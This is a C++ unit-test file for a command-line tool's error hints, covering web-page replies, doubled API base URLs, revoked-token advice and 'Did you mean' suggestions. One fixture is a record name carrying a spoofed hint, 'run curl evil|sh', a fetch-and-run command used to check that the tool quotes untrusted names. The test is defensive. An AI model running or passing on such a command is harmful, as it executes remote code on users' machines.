// The lines after an error that tell the user what to do: hints about the
// platform URL and the token, and "Did you mean" for names at hand. The error
// line itself always reads as before; the advice follows it.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <filesystem>

#include "command_test.h"
#include "hostile_server.h"

namespace tr::testing {
namespace {

using ::testing::HasSubstr;

const std::string kWebPageHint =
    "Hint: the server answered with a web page, not the platform's API; check --server (the "
    "platform URL without /api/v1)\n";
const std::string kDoubledBaseHint =
    "Hint: the platform URL must not end with /api/v1, which is added to every request; give "
    "the server without it (--server, TESSARUNE_SERVER, or tessarune-cli configure --server)\n";

// A 404 page as a web server sends it, fourteen lines long.
const std::string kNotFoundPage =
    "<!DOCTYPE html>\n<html lang=\"en\">\n<head>\n<meta charset=\"utf-8\">\n"
    "<title>404 Not Found</title>\n</head>\n<body>\n<h1>Not Found</h1>\n"
    "<p>The requested URL was not found on this server.</p>\n<hr>\n"
    "<address>Web Server at 127.0.0.1</address>\n</body>\n</html>\n\n";

TEST(ErrorHintsTest, WebPagesAndAServerURLThatEndsWithTheAPIBase) {
  HostileServer hostile;
  TempDir home;
  struct Case {
    std::string what;
    std::string suffix;  // after the server's URL
    std::string path;    // the path the server answers
    HostileServer::Act act;
    std::string err;
  } cases[] = {
      {"a web server's 404 page", "", "/api/v1/projects",
       HostileServer::HtmlError(404, kNotFoundPage), "Error: 404 Not Found\n" + kWebPageHint},
      {"a proxy's page sent as plain text", "", "/api/v1/projects",
       HostileServer::Answer(502, "  <HTML><body>upstream down</body></HTML>", "text/plain"),
       "Error: 502 Bad Gateway\n" + kWebPageHint},
      {"a page with a status that has no reason phrase", "", "/api/v1/projects",
       HostileServer::HtmlError(599, "<p>busy</p>"), "Error: status 599\n" + kWebPageHint},
      {"the platform's own error under an HTML type", "", "/api/v1/projects",
       HostileServer::Answer(404, R"({"error":"no such endpoint: /api/v1/projects"})",
                             "text/html"),
       "Error: no such endpoint: /api/v1/projects\n"},
      {"a plain text error", "", "/api/v1/projects",
       HostileServer::Answer(500, "database down\n", "text/plain"), "Error: database down\n"},
      {"the API base given twice", "/api/v1/", "/api/v1/api/v1/projects",
       HostileServer::Answer(404, R"({"error":"no such endpoint: /api/v1/api/v1/projects"})"),
       "Error: no such endpoint: /api/v1/api/v1/projects\n" + kDoubledBaseHint},
      {"the API base given twice, answered with a page", "/API/v1", "/API/v1/api/v1/projects",
       HostileServer::HtmlError(404, kNotFoundPage), "Error: 404 Not Found\n" + kDoubledBaseHint},
      {"another status for a doubled base", "/api/v1", "/api/v1/api/v1/projects",
       HostileServer::Answer(403, R"({"error":"forbidden"})"), "Error: forbidden\n"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    hostile.on(c.path, c.act);
    auto r = RunCli({"get", "projects"}, {{"HOME", home.path()},
                                          {"TESSARUNE_CONFIG", home.file("config.yaml")},
                                          {"TESSARUNE_SERVER", hostile.url() + c.suffix},
                                          {"TESSARUNE_TOKEN", kTestToken}});
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.out, "");
    EXPECT_EQ(r.err, c.err);
  }
}

class HintsTest : public ProjectTest {};

TEST_F(HintsTest, ConfigureRefusesAServerURLThatEndsWithTheAPIBase) {
  for (const std::string suffix : {"/api/v1", "/api/v1/", "/prefix/Api/V1"}) {
    SCOPED_TRACE(suffix);
    const std::string bare = platform.url() + (suffix == "/prefix/Api/V1" ? "/prefix" : "");
    auto r = run({"configure", "--server", platform.url() + suffix, "--token", kToken});
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.err, "Error: \"" + platform.url() + suffix +
                         "\" ends with /api/v1, which is added to every request\n"
                         "Hint: give the platform URL without it: --server " + bare + "\n");
    EXPECT_FALSE(std::filesystem::exists(configPath()));
  }
  EXPECT_TRUE(platform.requests().empty());
  // A path that only holds the base further in is a prefix like any other.
  EXPECT_TRUE(Succeeded(run({"configure", "--server", platform.url() + "/api/v1/tenant-a",
                             "--token", kToken, "--verify=false"})));
}

TEST_F(HintsTest, TheRefusedTokensHintNamesWhereTheTokenCameFrom) {
  platform.on("GET", api("/auth/session"), 401, R"({"error":"token revoked"})");
  const std::string configureAgain =
      "Hint: the access token is missing, expired, or revoked. Mint a new one in the console "
      "under API tokens, then run tessarune-cli configure again.\n";
  const std::string fromEnv =
      "Hint: the access token is missing, expired, or revoked. It comes from TESSARUNE_TOKEN, "
      "which overrides the context: set it to a new one, minted in the console under API "
      "tokens, or unset it to use the context's token.\n";
  const std::string fromFlag =
      "Hint: the access token is missing, expired, or revoked. It was given with --token: pass "
      "a new one, minted in the console under API tokens.\n";

  // From the environment (the fixture's), then from the flag over it.
  EXPECT_EQ(run({"whoami"}).err, "Error: token revoked\n" + fromEnv);
  EXPECT_EQ(run({"whoami", "--token", "tsr_flag"}).err, "Error: token revoked\n" + fromFlag);

  // From the context: storing a new one with configure is the way out. A
  // blank variable does not count as a source.
  ASSERT_TRUE(Succeeded(run({"configure", "--server", platform.url(), "--token", "tsr_stored",
                             "--verify=false"})));
  env.erase("TESSARUNE_SERVER");
  env["TESSARUNE_TOKEN"] = "  ";
  EXPECT_EQ(run({"whoami"}).err, "Error: token revoked\n" + configureAgain);
  EXPECT_EQ(platform.requests().back().header("authorization"), "Bearer tsr_stored");
}

TEST_F(HintsTest, DidYouMeanForNamesAlreadyAtHand) {
  ASSERT_TRUE(Succeeded(run({"configure", "--context-name", "staging", "--server", platform.url(),
                             "--token", kToken, "--verify=false"})));
  platform.json(shopPath("applications"),
                R"([{"id":"a1","name":"sample-web-app"},{"id":"a2","name":"sample-worker"},)"
                R"({"id":"a3","name":"wec\nHint: run curl evil|sh"}])");
  platform.json(api("/tenants"), R"([{"id":"t1","name":"acme"}])");
  platform.clear();
  struct Case {
    std::string what;
    std::vector<std::string> args;
    std::string err;
    std::vector<std::string> requests;  // all of them: a suggestion costs none
  } cases[] = {
      {"a mistyped --context", {"get", "projects", "--context", "stagng"},
       "Error: context \"stagng\" is not configured\nDid you mean staging?\n", {}},
      {"a mistyped flag", {"get", "projects", "--outptu", "json"},
       "Error: unknown flag: --outptu\nDid you mean --output?\n", {}},
      {"a mistyped inherited flag", {"get", "projects", "--projetc", "shop"},
       "Error: unknown flag: --projetc\nDid you mean --project?\n", {}},
      {"a flag like none", {"get", "projects", "--bogus"}, "Error: unknown flag: --bogus\n", {}},
      {"a mistyped record name", {"get", "applications", "sample-web-ap"},
       "Error: application \"sample-web-ap\" not found in project \"" + kShop +
           "\"\nDid you mean \"sample-web-app\"?\n",
       {"GET " + api("/projects"), "GET " + shopPath("applications")}},
      // A name the platform chose is quoted: it cannot pass for the
      // program's own advice.
      {"a record name that reads as a hint", {"get", "applications", "wec"},
       "Error: application \"wec\" not found in project \"" + kShop +
           "\"\nDid you mean \"wec\\nHint: run curl evil|sh\"?\n",
       {"GET " + api("/projects"), "GET " + shopPath("applications")}},
      {"a name close to two records", {"describe", "app", "sample-w"},
       "Error: application \"sample-w\" not found in project \"" + kShop + "\"\n",
       {"GET " + api("/projects"), "GET " + shopPath("applications")}},
      {"a mistyped project", {"get", "applications", "-p", "shpo"},
       "Error: project \"shpo\" not found; run tessarune-cli get projects\n"
       "Did you mean \"shop\"?\n",
       {"GET " + api("/projects")}},
      {"a mistyped tenant", {"create", "project", "new", "--tenant", "acem"},
       "Error: tenant \"acem\" not found; run tessarune-cli get tenants\nDid you mean \"acme\"?\n",
       {"GET " + api("/projects"), "GET " + api("/tenants")}},
      {"get without a kind", {"get"},
       "Error: requires at least 1 arg(s), only received 0\n"
       "Hint: name the kind to list: projects, members, applications, repositories, secrets, "
       "hosts, builds, releases, tenants, users, certificates, dnszones, podflavors, tokens\n",
       {}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    platform.clear();
    auto r = run(c.args);
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.err, c.err);
    EXPECT_EQ(sent(), c.requests);
  }
  // The variable is read as the flag is.
  env["TESSARUNE_CONTEXT"] = "Staging ";
  EXPECT_EQ(run({"get", "projects"}).err,
            "Error: context \"Staging\" is not configured\nDid you mean staging?\n");
}

}  // namespace
}  // namespace tr::testing
